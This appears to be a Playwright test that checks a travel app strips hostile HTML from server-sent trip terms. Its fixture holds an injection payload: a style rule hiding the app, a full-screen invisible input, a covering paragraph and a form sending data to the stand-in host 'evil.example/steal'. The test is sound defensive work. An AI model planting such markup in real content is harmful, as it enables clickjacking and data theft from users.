/*
 * Checks that HTML in the trip terms cannot hide the app, cover it or send its page elsewhere.
 * Storage and a fault on the trip request are seeded before each test, so the trip page receives
 * HOSTILE_TERMS as its terms. The test then clicks what is left of that markup and compares three
 * results: the page address, the links given to the launcher and the requests that went beyond
 * localhost.
 */
import { expect, platform, seedFaults, seedStorage, test, travellerUser, visiblePage } from './fixtures';

// Terms as a hostile editor could send them: a rule that hides the whole app, a form that sends the
// app's page elsewhere, a paragraph laid over the screen, and one ordinary link.
const HOSTILE_TERMS = [
  '<p>Bags: 20 kg per passenger. <a href="https://example.com/rules">Full rules</a></p>',
  '<style>ion-app, body { display: none !important; }</style>',
  '<form action="https://evil.example/steal" method="get" target="_top">',
  '<input name="q" value="x" style="position:fixed;inset:0;opacity:0;z-index:99999">',
  '<button type="submit">Accept the terms</button>',
  '</form>',
  '<p style="position:fixed;inset:0;z-index:99999;background:#000">Covered</p>',
].join('');

test.describe('server HTML in the trip terms', () => {
  test.beforeEach(async ({ page }) => {
    await seedStorage(page, { user: travellerUser, locale: 'en' });
    await seedFaults(page, { 'GET v1/public/trips/:id': { data: { terms: HOSTILE_TERMS } } });
  });

  test('keeps the app visible and on its page; links open outside the app', async ({ page }) => {
    await page.goto('/trip/3');
    const dialog = page.getByTestId('trip-terms-dialog');
    await expect(dialog).toContainText('Bags: 20 kg per passenger.');
    await expect(page.locator('ion-app')).toBeVisible();
    // The words inside the form and the covering paragraph may stay as text; only the elements and
    // the fixed inline style must be gone.
    await expect(dialog.locator('style, form, input, [style*="fixed"]')).toHaveCount(0);
    await expect(dialog.getByRole('button', { name: 'Accept the terms' })).toHaveCount(0);

    // What was the form's button is text now: a tap sends nothing anywhere.
    const away: string[] = [];
    page.on('request', (r) => {
      if (!r.url().startsWith('http://localhost')) away.push(r.url());
    });
    // A Playwright click waits until its target can receive the pointer, so an invisible layer
    // left over the screen would make these clicks time out.
    await dialog.getByText('Accept the terms').click();
    await dialog.getByText('Covered').click();
    await dialog.getByRole('link', { name: 'Full rules' }).click();
    // The whole list is compared, so the two clicks before the link must have opened nothing.
    await expect
      .poll(async () => (await platform<{ opened: string[] }>(page, 'launcher'))?.opened)
      .toEqual(['https://example.com/rules']);
    await expect(page).toHaveURL(/\/trip\/3$/);
    expect(away).toEqual([]);

    await dialog.getByRole('button', { name: 'OK' }).click();
    const trip = visiblePage(page, 'tripDetails');
    await expect(trip.getByRole('heading', { level: 1 })).toHaveText('Hama to Tartus');
    await expect(trip.getByRole('tabpanel', { name: 'Terms' })).toContainText('Bags: 20 kg per passenger.');
    await expect(trip.getByRole('button', { name: 'Book Now' })).toBeVisible();
  });
});
